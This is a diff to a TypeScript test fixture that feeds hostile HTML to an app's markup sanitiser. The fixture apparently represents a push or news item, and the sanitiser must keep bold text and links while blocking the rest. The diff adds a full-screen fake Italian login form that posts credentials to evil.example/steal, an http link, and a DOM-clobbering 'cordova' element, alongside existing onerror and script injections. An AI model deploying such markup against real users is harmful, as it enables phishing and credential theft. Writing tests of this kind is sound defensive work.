@@ -6,12 +6,16 @@ import type { KitCheckSection } from '../kit-check-section';
 
 /**
  * Outside markup as a push or a news item may bring it: bold text and a link must stay, the image's error
- * handler and the script must never run (each would count itself in `window.kitCheckRan`).
+ * handler and the script must never run (each would count itself in `window.kitCheckRan`), and the fake
+ * sign-in over the whole screen, the plain http link and the element named as a global must not be shown.
  */
 export const KIT_HOSTILE_MARKUP =
   '<p><b>Sconto del 20%</b> su tutti i trattamenti colore. <a href="https://brand.example/promo">Scopri la promozione</a></p>' +
   '<img src="missing-picture.png" alt="" onerror="window.kitCheckRan = (window.kitCheckRan || 0) + 1">' +
-  '<script>window.kitCheckRan = (window.kitCheckRan || 0) + 1</script>';
+  '<script>window.kitCheckRan = (window.kitCheckRan || 0) + 1</script>' +
+  '<div style="position: fixed; inset: 0; z-index: 9999; background-color: white"><form action="https://evil.example/steal"><p>Sessione scaduta</p>' +
+  '<input name="username"><input type="password" name="password"><button>Accedi</button></form></div>' +
+  '<a id="cordova" href="http://evil.example/app">Aggiorna</a>';
 
 export const KIT_PUSH: PushPayload = {
   title: 'Quillmate',
